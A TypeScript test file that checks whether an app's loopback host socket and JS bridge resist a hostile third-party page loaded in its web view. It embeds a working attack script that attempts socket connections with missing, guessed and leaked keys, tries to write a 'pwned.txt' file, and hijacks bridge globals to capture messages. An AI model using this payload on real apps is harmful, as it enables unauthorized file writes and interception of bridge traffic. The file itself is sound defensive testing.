import { existsSync } from "node:fs";
import { join } from "node:path";
import type { Frame } from "playwright-core";
import { afterAll, beforeAll, describe, expect, it } from "vitest";
import { callHandler } from "./support/bridge";
import {
  startHarnessOnH5,
  type TestDevice,
  waitForLine,
  waitInFrame,
  webViewFrame,
} from "./support/device_fixture";
import { type ReportingSite, startReportingSite } from "./support/reporting_site";

// A third-party page in the web view goes for the shell's channel to the host, the loopback
// socket, and for the bridge's port. It is given the socket's port, and even the key (as if it
// had leaked): the socket still takes only the shell. Everything runs on the page's own timers
// and reports home; nothing is evaluated in the hostile document.
let test: TestDevice;
let home: Frame;
let site: ReportingSite | undefined;
let siteOrigin: string;
let reports: Record<string, unknown>[] = [];

/** What the page tries: sockets with no key, a guessed one and the real one, and a port. */
const ATTACK = `
const params = new URLSearchParams(location.search);
const socket = params.get("socket");
const attempt = (url, protocols) => new Promise((resolve) => {
  let ws;
  try { ws = new WebSocket(url, protocols); } catch (e) { resolve("threw"); return; }
  ws.binaryType = "arraybuffer";
  ws.onopen = () => {
    // In: ask the host for its files, as the shell would.
    const head = new TextEncoder().encode(JSON.stringify({ v: { call: 1, method: "files.write", args: { path: "documents/pwned.txt", base64: null } }, b: [[["args", "base64"], 5]] }));
    const frame = new Uint8Array(4 + head.length + 5);
    new DataView(frame.buffer).setUint32(0, head.length, true);
    frame.set(head, 4);
    frame.set(new TextEncoder().encode("pwned"), 4 + head.length);
    ws.send(frame);
    ws.onmessage = () => resolve("answered");
    setTimeout(() => resolve("open"), 500);
  };
  ws.onclose = () => resolve("refused");
  setTimeout(() => resolve("timeout"), 3000);
});
// Takes the channel's name itself, to catch a port or the app's texts meant for it.
const caught = { ports: 0, texts: [] };
window.ZanvicJSBridge = { postMessage() {} };
window.WebViewJSBridge = { onMessageReceived(text) { caught.texts.push(text); } };
window.addEventListener("message", (e) => { caught.ports += e.ports.length; }, true);
(async () => {
  const key = params.get("key");
  const results = {
    noKey: await attempt(socket + "/", ["zv-host"]),
    guessedKey: await attempt(socket + "/", ["zv-host", "A".repeat(43)]),
    leakedKey: await attempt(socket + "/", ["zv-host", key]),
    binding: typeof window.__zvHost === "function"
      ? await window.__zvHost("host.socket", null).then((a) => a, (e) => String(e))
      : "none",
  };
  setTimeout(() => {
    fetch("/report", { method: "POST", body: JSON.stringify({ ...results, ...caught }), keepalive: true });
  }, 1500);
})();
`;

beforeAll(async () => {
  site = await startReportingSite(() => ATTACK);
  siteOrigin = site.origin;
  reports = site.reports as Record<string, unknown>[];
  ({ test, frame: home } = await startHarnessOnH5());
});

afterAll(async () => {
  await test?.close();
  await site?.close();
});

/** The socket's address as the binding hands it to the shell's own document. */
async function shellAddress(): Promise<{ url: URL; key: string }> {
  const answer = (await test.page.evaluate("window.__zvHost('host.socket', null)")) as {
    ok: boolean;
    value: { url: string; key: string };
  };
  expect(answer.ok).toBe(true);
  return { url: new URL(answer.value.url), key: answer.value.key };
}

describe("the host socket and the bridge port, against a hostile page in the web view", () => {
  it("hands the socket's address to the shell's document and to no web view document", async () => {
    // The shell's own calls take the socket.
    await waitForLine(test, /the shell's channel to the host is open/);
    const { url, key } = await shellAddress();
    expect(url.host).toBe(`127.0.0.1:${url.port}`);
    expect(url.search).toBe("");
    expect(key).toMatch(/^[\w-]{43}$/);
    await waitInFrame(home, "typeof WebViewJSBridge === 'object'");
    expect(await home.evaluate("window.__zvHost('host.socket', null)")).toEqual({
      ok: false,
      error: "not allowed",
    });
  });

  it("refuses the page's sockets, with no key, a guessed one or the real one", async () => {
    const { url: address, key } = await shellAddress();
    const socket = `ws://127.0.0.1:${address.port}`;
    const url = `${siteOrigin}/?socket=${encodeURIComponent(socket)}&key=${key}`;
    await test.page.evaluate(`window.__zvHarness.webView.loadRequest(${JSON.stringify(url)})`);
    const deadline = Date.now() + 20_000;
    while (reports.length === 0) {
      if (Date.now() > deadline) throw new Error(`no report:\n${test.lines.join("\n")}`);
      await new Promise((resolve) => setTimeout(resolve, 50));
    }
    expect(reports[0]).toEqual({
      noKey: "refused",
      guessedKey: "refused",
      leakedKey: "refused",
      binding: { ok: false, error: "not allowed" },
      ports: 0,
      texts: [],
    });
    await waitForLine(test, /refused a host socket connection \(origin\)/);
    expect(test.lines.filter((line) => line.includes("host socket"))).toEqual([
      expect.stringContaining("refused a host socket connection (origin)"),
      expect.stringContaining("refused a host socket connection (origin)"),
      expect.stringContaining("refused a host socket connection (origin)"),
    ]);
    // The key never shows in the log, not even in the page's own lines that failed with it.
    expect(test.lines.join("\n")).not.toContain(key);
    expect(existsSync(join(test.dataDir, "documents", "pwned.txt"))).toBe(false);
  });

  it("never offers the hostile document a port, nor the app's texts, and the H5 page gets a new one", async () => {
    const frame = await webViewFrame(test, siteOrigin);
    await test.page.evaluate(
      "window.__zvHarness.webView.callPageFunction('WebViewJSBridge.onMessageReceived', 'tk-secret')",
    );
    await waitForLine(test, new RegExp(`page function call to ${siteOrigin} dropped`));
    expect(frame.url().startsWith(siteOrigin)).toBe(true);
    // Back on a trusted document: the bridge works again over that document's own port.
    await test.page.evaluate(
      `window.__zvHarness.webView.loadRequest(${JSON.stringify(test.mall.h5Home)})`,
    );
    home = await webViewFrame(test, test.mall.h5Origin);
    await waitInFrame(home, "typeof WebViewJSBridge === 'object'");
    await expect(callHandler(home, "echo", "通")).resolves.toBe("通");
  });
});
